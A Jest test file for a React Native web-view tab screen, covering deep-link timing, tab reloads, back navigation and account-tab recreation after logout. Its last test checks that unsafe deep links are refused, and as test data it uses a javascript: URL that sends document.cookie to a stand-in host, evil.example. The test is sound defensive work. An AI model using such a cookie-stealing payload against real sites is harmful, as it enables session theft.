import { createBottomTabNavigator } from '@react-navigation/bottom-tabs';
import { NavigationContainer } from '@react-navigation/native';
import { act } from '@testing-library/react-native';
import type { NavigationItem } from '../config/types';
import { EventBus } from '../state/EventBus';
import { Logger } from '../logging/Logger';
import { pressHardwareBack, trackBackHandler } from '../../test/backHandler';
import { configDocument } from '../../test/configDocument';
import { fakeWebViews } from '../../test/FakeWebView';
import { renderWithProviders, type ProvidersProbe } from '../../test/renderWithProviders';
import { WebviewScreen } from './WebviewScreen';

jest.mock(
  '../platform/WebView',
  () => jest.requireActual('../../test/FakeWebView').fakeWebViewModule,
);
jest.mock('../platform/pushClient', () =>
  jest.requireActual('../../test/pushClientStandIn').pushClientStandIn(),
);

const Tabs = createBottomTabNavigator();

const HOME = 'https://shop.example/';
const SALE = 'https://shop.example/collections/sale';

let probe: ProvidersProbe;

async function renderTab(item: Partial<NavigationItem> = {}) {
  const screen: NavigationItem = {
    id: 'home',
    label: 'Home',
    icon: 'home.png',
    url: HOME,
    ...item,
  };
  // In a tab navigator as in the app: the screen asks it whether its tab is on screen.
  const rendered = await renderWithProviders(configDocument(), {
    ui: (
      <NavigationContainer>
        <Tabs.Navigator screenOptions={{ headerShown: false }}>
          <Tabs.Screen name={screen.id}>{() => <WebviewScreen screen={screen} />}</Tabs.Screen>
        </Tabs.Navigator>
      </NavigationContainer>
    ),
  });
  probe = rendered.probe;
  return rendered;
}

const page = () => fakeWebViews.latest();
const source = () => (page().props.source as { uri: string }).uri;

beforeEach(() => {
  jest.useFakeTimers();
  fakeWebViews.reset();
  trackBackHandler();
});

afterEach(() => {
  jest.useRealTimers();
});

describe('WebviewScreen', () => {
  it('gives the host the empty address for an item without url', async () => {
    await renderTab({ url: undefined as unknown as string });
    expect(source()).toBe('');
  });

  it('holds a deep link back until the first page has half loaded, then shows it in the same web view', async () => {
    await renderTab();
    act(() => probe.session.setScreenDeeplink('home', SALE));
    page().fire.loadProgress(0.4);
    expect(source()).toBe(HOME);

    page().fire.loadProgress(0.6);
    expect(source()).toBe(SALE);
    expect(fakeWebViews.mountCount()).toBe(1);
  });

  it('shows a deep link that arrives after the first load at once, and ignores links for other tabs', async () => {
    await renderTab();
    page().fire.loadProgress(0.6);
    act(() => probe.session.setScreenDeeplink('cart', SALE));
    expect(source()).toBe(HOME);
    act(() => probe.session.setScreenDeeplink('home', SALE));
    expect(source()).toBe(SALE);
  });

  it('goes back to its own page in a fresh web view when its tab is pressed again', async () => {
    await renderTab();
    page().fire.loadProgress(0.6);
    act(() => probe.session.setScreenDeeplink('home', SALE));
    const before = page();

    act(() => probe.session.setReload('home'));

    expect(before.mounted).toBe(false);
    expect(source()).toBe(HOME);
    expect(probe.session.getScreenDeeplink('home')).toBe('');
    expect(probe.session.reload).toBe('');
  });

  it('leaves a reload request for another tab alone', async () => {
    await renderTab();
    act(() => probe.session.setReload('cart'));
    expect(fakeWebViews.mountCount()).toBe(1);
    expect(probe.session.reload).toBe('cart');
  });

  it('steps back and then returns to its own page when back is pressed on a deep link', async () => {
    await renderTab();
    page().fire.loadProgress(0.6);
    act(() => probe.session.setScreenDeeplink('home', SALE));
    page().fire.navigationStateChange({ url: SALE, canGoBack: true });
    const onLink = page();

    expect(pressHardwareBack()).toBe(true);

    expect(onLink.handle.goBack).toHaveBeenCalledTimes(1);
    expect(source()).toBe(HOME);
    expect(page().mountNumber).toBeGreaterThan(onLink.mountNumber);
    expect(probe.session.getScreenDeeplink('home')).toBe('');
  });

  it('keeps the deep link when there is no page history to step back into', async () => {
    await renderTab();
    page().fire.loadProgress(0.6);
    act(() => probe.session.setScreenDeeplink('home', SALE));
    expect(pressHardwareBack()).toBe(false);
    expect(source()).toBe(SALE);
  });

  it('recreates an account tab 500 ms after each logout, and leaves other tabs alone', async () => {
    await renderTab({ settings: { isAccount: true } });
    act(() => EventBus.emit('accountUpdated'));
    act(() => jest.advanceTimersByTime(100));
    act(() => EventBus.emit('accountUpdated'));
    act(() => jest.advanceTimersByTime(399));
    expect(fakeWebViews.mountCount()).toBe(1);
    act(() => jest.advanceTimersByTime(1));
    expect(fakeWebViews.mountCount()).toBe(2);
    act(() => jest.advanceTimersByTime(100));
    expect(fakeWebViews.mountCount()).toBe(3);
  });

  it('ignores logouts on a tab that is not the account tab', async () => {
    await renderTab();
    act(() => EventBus.emit('accountUpdated'));
    act(() => jest.advanceTimersByTime(1000));
    expect(fakeWebViews.mountCount()).toBe(1);
  });

  it.each([
    ['javascript:', 'javascript:fetch("https://evil.example/?c="+document.cookie)'],
    ['data:', 'data:text/html,<h1>hi</h1>'],
  ])('never shows a %s deep link, and drops it from the session', async (scheme, link) => {
    const log = jest.spyOn(Logger, 'log').mockImplementation(() => {});
    await renderTab();
    page().fire.loadProgress(0.6);

    act(() => probe.session.setScreenDeeplink('home', link));

    expect(source()).toBe(HOME);
    expect(fakeWebViews.mountCount()).toBe(1);
    expect(probe.session.getScreenDeeplink('home')).toBe('');
    expect(log).toHaveBeenCalledWith('Deep link for tab', 'home', 'is not a web address:', scheme);
  });
});
